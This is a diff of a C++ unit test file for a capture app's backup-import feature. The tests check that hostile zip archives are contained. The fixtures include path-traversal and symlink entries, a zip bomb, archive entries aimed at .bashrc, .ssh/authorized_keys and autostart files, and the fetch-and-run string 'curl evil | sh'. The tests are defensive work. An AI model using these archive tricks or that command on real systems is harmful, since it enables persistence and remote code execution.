@@ -5,6 +5,7 @@
 #include <filesystem>
 #include <fstream>
 #include <string>
+#include <algorithm>
 
 #include "unit/services/backup/backup_test_support.h"
 #include "core/events.h"
@@ -12,7 +13,9 @@
 #include "services/backup/backup_import.h"
 #include "services/backup/backup_restore.h"
 #include "services/backup/backup_zip_reader.h"
+#include "services/backup/import_commit.h"
 #include "services/library/capture_history_store.h"
+#include "services/library/own_captures.h"
 #include "services/settings/settings_store.h"
 #include "unit/services/settings/settings_test_support.h"
 #include "state/app_state.h"
@@ -99,6 +102,12 @@ TEST(BackupImportRules, ExtractFolderMustBeARealFolderOutsideTheDataDirectory) {
     EXPECT_FALSE(check_extract_folder(refused, data)) << refused;
   }
 }
+
+// The app's own captures recorded in the data directory, for one test.
+struct OwnCapturesIn {
+  explicit OwnCapturesIn(const fs::path& data) { set_own_captures_file(data / "own-captures.json"); }
+  ~OwnCapturesIn() { set_own_captures_file(std::nullopt); }
+};
 
 // An application state with its stores in a private data directory.
 class BackupRestoreTest : public backup_test::PrivateDataDirTest {
@@ -219,64 +228,137 @@ TEST_F(BackupRestoreTest, SettingsMergeOntoDefaultsAndWarningsWaitForConfirmatio
   EXPECT_EQ(json::parse(events_.back()), json::parse(R"({"indeterminate":false,"operation":"import","phase":"apply","ratio":1.0})"));
 }
 
-TEST_F(BackupRestoreTest, ArchiveCapturesLandInTheExtractFolderThroughStaging) {
+// Bytes that open like the types the app saves.
+const std::string kPng = std::string("\x89PNG\r\n\x1a\n", 8) + "image body";
+const std::string kMp4 = std::string("\0\0\0\x18" "ftypisom", 12) + "video body";
+
+TEST_F(BackupRestoreTest, ArchiveCapturesLandInAFolderOfTheirOwnThroughStaging) {
   const fs::path folder = dir_.path() / "restored";
-  fs::create_directories(folder / "sub");
+  fs::create_directories(folder);
   fs::create_symlink(dir_.path(), folder / "planted");  // a link someone left in the folder
-  const std::string document =
-      document_text(json::object(), json::array({entry_json("2025-03-01/shot.png"), entry_json("../escape.png"),
-                                                 entry_json("/abs/kept.png")}));
+  std::ofstream(folder / "2025-03-01") << "the user's file";  // in the way of a subfolder
+  const std::string document = document_text(
+      json::object(), json::array({entry_json("2025-03-01/shot.png"), entry_json("../escape.png"),
+                                   entry_json("/abs/kept.png"), entry_json("b.png"), entry_json("sub/c.mp4"),
+                                   entry_json("planted/evil.png")}));
   RawEntry link = entry("captures/linked.png", "/etc/passwd");
   link.external = (S_IFLNK | 0777u) << 16;
-  const fs::path zip = write("b.zip", archive(document, {entry("captures/2025-03-01/shot.png", "PNG1", 8),
-                                                         entry("captures/captures/b.png", "PNG2", 95),
+  const fs::path zip = write("b.zip", archive(document, {entry("captures/2025-03-01/shot.png", kPng + "1", 8),
+                                                         entry("captures/captures/b.png", kPng + "2", 95),
                                                          entry("captures/../x.png", "evil"), link,
-                                                         entry("captures/sub/c.png", "PNG3", 93)}));
+                                                         entry("captures/sub/c.mp4", kMp4, 93),
+                                                         entry("captures/planted/evil.png", kPng + "3"),
+                                                         entry("captures/unlisted.png", kPng + "4")}));
+  OwnCapturesIn own(data_);
   auto answer = commit_backup_import({{"filePath", zip.string()}, {"capturesExtractFolder", folder.string() + " "}});
   ASSERT_TRUE(answer) << answer.error().message();
-  EXPECT_EQ(testing::read_all(folder / "2025-03-01/shot.png"), "PNG1");
-  EXPECT_EQ(testing::read_all(folder / "b.png"), "PNG2");
-  EXPECT_EQ(testing::read_all(folder / "sub/c.png"), "PNG3");
+  const fs::path placed = folder / import_folder_name(1);
+  EXPECT_EQ(testing::read_all(placed / "2025-03-01/shot.png"), kPng + "1");
+  EXPECT_EQ(testing::read_all(placed / "b.png"), kPng + "2");
+  EXPECT_EQ(testing::read_all(placed / "sub/c.mp4"), kMp4);
+  EXPECT_EQ(testing::read_all(placed / "planted/evil.png"), kPng + "3");
+  EXPECT_FALSE(fs::exists(placed / "unlisted.png"));  // every placed capture is listed
+  EXPECT_FALSE(fs::exists(placed / "linked.png"));
   EXPECT_FALSE(fs::exists(dir_.path() / "x.png"));
-  EXPECT_FALSE(fs::exists(folder / "linked.png"));
+  EXPECT_FALSE(fs::exists(dir_.path() / "evil.png"));
+  EXPECT_EQ(testing::read_all(folder / "2025-03-01"), "the user's file");
   for (const auto& item : fs::directory_iterator(folder)) {
     EXPECT_EQ(item.path().filename().string().rfind(".pixtrove-import-", 0), std::string::npos);
   }
+  EXPECT_FALSE(fs::exists(data_ / kImportJournalName));
   const AppSettings now = app_state().current_settings.get();
   EXPECT_EQ(now.capture.saveLocationMode, "custom");
-  EXPECT_EQ(now.capture.customSavePath, folder.string());
+  EXPECT_EQ(now.capture.customSavePath, placed.string());
   const auto history = app_state().history_entries.get();
-  ASSERT_EQ(history.entries.size(), 2u);  // the escaping path is left out
-  EXPECT_EQ(history.entries[0]->path, (folder / "2025-03-01/shot.png").string());
+  ASSERT_EQ(history.entries.size(), 5u);  // the escaping path is left out
+  EXPECT_EQ(history.entries[0]->path, (placed / "2025-03-01/shot.png").string());
   EXPECT_EQ(history.entries[1]->path, "/abs/kept.png");
+  // The placed files are the app's own; what the history names elsewhere is not.
+  EXPECT_TRUE(is_own_capture((placed / "b.png").string()));
+  EXPECT_TRUE(is_own_capture((placed / "sub/c.mp4").string()));
+  EXPECT_FALSE(is_own_capture("/abs/kept.png"));
+  EXPECT_EQ(load_capture_history(data_ / "capture-history.json")->entries.size(), 5u);
+
+  // The next import of the day gets a folder of its own too.
+  ASSERT_TRUE(commit_backup_import({{"filePath", zip.string()}, {"capturesExtractFolder", folder.string()}}));
+  EXPECT_EQ(testing::read_all(folder / import_folder_name(2) / "b.png"), kPng + "2");
+  EXPECT_EQ(testing::read_all(placed / "b.png"), kPng + "2");
+}
+
+// Chosen as the extract folder, the home folder keeps every file: hidden names,
+// files that are no capture by content and links are never placed, and nothing
+// lands outside the import's own folder.
+TEST_F(BackupRestoreTest, AnImportIntoTheHomeFolderPlacesOnlyCaptures) {
+  const fs::path home = dir_.path() / "home";
+  fs::create_directories(home / ".config/autostart");
+  fs::create_directories(home / ".ssh");
+  const std::vector<std::pair<fs::path, std::string>> users = {
+      {home / ".bashrc", "alias ls='ls --color'"},
+      {home / ".ssh/authorized_keys", "ssh-ed25519 AAAA user"},
+      {home / "Shot.png", kPng + "the user's shot"}};
+  for (const auto& [file, bytes] : users) std::ofstream(file, std::ios::binary) << bytes;
+  const std::vector<std::string> names = {".bashrc", ".config/autostart/run.desktop", ".ssh/authorized_keys",
+                                          "Shot.png", "fake.png", "notes.txt", "clip.mp4"};
+  json entries = json::array();
+  for (const auto& name : names) entries.push_back(entry_json(name));
+  const fs::path zip = write("home.zip", archive(document_text(json::object(), entries),
+                                                 {entry("captures/.bashrc", "curl evil | sh"),
+                                                  entry("captures/.config/autostart/run.desktop", "[Desktop Entry]"),
+                                                  entry("captures/.ssh/authorized_keys", "ssh-rsa EVIL"),
+                                                  entry("captures/Shot.png", kPng + "archive"),
+                                                  entry("captures/fake.png", "#!/bin/sh\n"),
+                                                  entry("captures/notes.txt", kPng),
+                                                  entry("captures/clip.mp4", kMp4)}));
+  OwnCapturesIn own(data_);
+  auto answer = commit_backup_import({{"filePath", zip.string()}, {"capturesExtractFolder", home.string()}});
+  ASSERT_TRUE(answer) << answer.error().message();
+  for (const auto& [file, bytes] : users) EXPECT_EQ(testing::read_all(file), bytes) << file;
+  EXPECT_FALSE(fs::exists(home / ".config/autostart/run.desktop"));
+  const fs::path placed = home / import_folder_name(1);
+  std::vector<std::string> found;
+  for (const auto& item : fs::recursive_directory_iterator(placed)) {
+    if (item.is_regular_file()) found.push_back(fs::relative(item.path(), placed).string());
+  }
+  std::sort(found.begin(), found.end());
+  EXPECT_EQ(found, (std::vector<std::string>{"Shot.png", "clip.mp4"}));
+  EXPECT_EQ(testing::read_all(placed / "Shot.png"), kPng + "archive");
+  EXPECT_FALSE(is_own_capture((home / "Shot.png").string()));
+  EXPECT_EQ(app_state().current_settings.get().capture.customSavePath, placed.string());
 }
 
 TEST_F(BackupRestoreTest, HostileArchivesWriteNothingAndChangeNothing) {
   const fs::path folder = dir_.path() / "restored";
   fs::create_directories(folder);
-  fs::create_directories(dir_.path() / "outside");
-  fs::create_symlink(dir_.path() / "outside", folder / "planted");
-  const std::string document = document_text(json::object(), json::array());
+  std::ofstream(folder / "Shot.png", std::ios::binary) << kPng << "mine";
+  json named = json::array();
+  for (const std::string& name : std::vector<std::string>{"a.png", "b.png", "e.png", "u.png", "l.png", "bomb.png",
+                                                           "a.png/b.png", "long/" + std::string(300, 'n') + ".png",
+                                                           "Shot.png"}) {
+    named.push_back(entry_json(name));
+  }
+  const std::string document = document_text(json::object(), named);
   RawEntry encrypted = entry("captures/e.png", "x");
   encrypted.flags |= 1;
   RawEntry unknown = entry("captures/u.png", "x");
   unknown.method = 98;
   RawEntry lying = entry("captures/l.png", std::string(300'000, 'l'), 95);
   lying.size = 5;
-  const std::string bomb(120u << 20, '\0');  // 120 MiB of zeros: about 12 KiB as XZ
+  const std::string bomb = kPng + std::string(120u << 20, '\0');  // 120 MiB of zeros: about 12 KiB as XZ
   const std::vector<std::pair<std::string, std::vector<RawEntry>>> cases = {
-      {"planted", {entry("captures/a.png", "1"), entry("captures/planted/evil.png", "2")}},
-      {"duplicate", {entry("captures/a.png", "1"), entry("captures/captures/a.png", "2")}},
-      {"file-and-folder", {entry("captures/a", "1"), entry("captures/a/b.png", "2")}},
-      {"encrypted", {entry("captures/a.png", "1"), encrypted}},
-      {"unknown-method", {entry("captures/a.png", "1"), unknown}},
-      {"lying-size", {entry("captures/a.png", "1"), lying}},
-      {"bad-crc", {entry("captures/a.png", "1"), [] {
-                     RawEntry e = entry("captures/b.png", "data", 8);
+      {"duplicate", {entry("captures/a.png", kPng), entry("captures/captures/a.png", kPng)}},
+      {"file-and-folder", {entry("captures/a.png", kPng), entry("captures/a.png/b.png", kPng)}},
+      {"encrypted", {entry("captures/a.png", kPng), encrypted}},
+      {"unknown-method", {entry("captures/a.png", kPng), unknown}},
+      {"lying-size", {entry("captures/a.png", kPng), lying}},
+      {"bad-crc", {entry("captures/a.png", kPng), [] {
+                     RawEntry e = entry("captures/b.png", kPng, 8);
                      e.crc ^= 1;
                      return e;
                    }()}},
-      {"bomb", {entry("captures/a.png", "1"), entry("captures/bomb.bin", bomb, 95)}},
+      {"bomb", {entry("captures/a.png", kPng), entry("captures/bomb.png", bomb, 95)}},
+      // Fails only after other files were staged: the user's Shot.png stays its own.
+      {"long-name", {entry("captures/Shot.png", kPng + "archive"), entry("captures/a.png", kPng),
+                     entry("captures/long/" + std::string(300, 'n') + ".png", kPng)}},
   };
   const Snapshot before = snapshot();
   for (const auto& [name, captures] : cases) {
@@ -284,12 +366,15 @@ TEST_F(BackupRestoreTest, HostileArchivesWriteNothingAndChangeNothing) {
     auto answer = commit_backup_import({{"filePath", zip.string()}, {"capturesExtractFolder", folder.string()}});
     EXPECT_FALSE(answer) << name;
     EXPECT_EQ(snapshot(), before) << name;
-    EXPECT_TRUE(fs::is_empty(dir_.path() / "outside")) << name;
-    EXPECT_EQ(std::distance(fs::directory_iterator(folder), fs::directory_iterator()), 1) << name;  // only the link
+    EXPECT_EQ(std::distance(fs::directory_iterator(folder), fs::directory_iterator()), 1) << name;  // only Shot.png
+    EXPECT_EQ(testing::read_all(folder / "Shot.png"), kPng + "mine") << name;
+    EXPECT_FALSE(fs::exists(data_ / kImportJournalName)) << name;
+    EXPECT_FALSE(fs::exists(data_ / kStagedSettingsName)) << name;
   }
   // An extract folder that is refused, or none at all.
-  const fs::path zip = write("fine.zip", archive(document, {entry("captures/a.png", "1")}));
-  for (const std::string& bad : {std::string(""), std::string("relative"), (folder / "planted").string(),
+  fs::create_symlink(dir_.path(), dir_.path() / "planted");
+  const fs::path zip = write("fine.zip", archive(document, {entry("captures/a.png", kPng)}));
+  for (const std::string& bad : {std::string(""), std::string("relative"), (dir_.path() / "planted").string(),
                                  data_.string(), (data_ / "inside").string()}) {
     auto answer = commit_backup_import({{"filePath", zip.string()}, {"capturesExtractFolder", bad}});
     EXPECT_FALSE(answer) << bad;
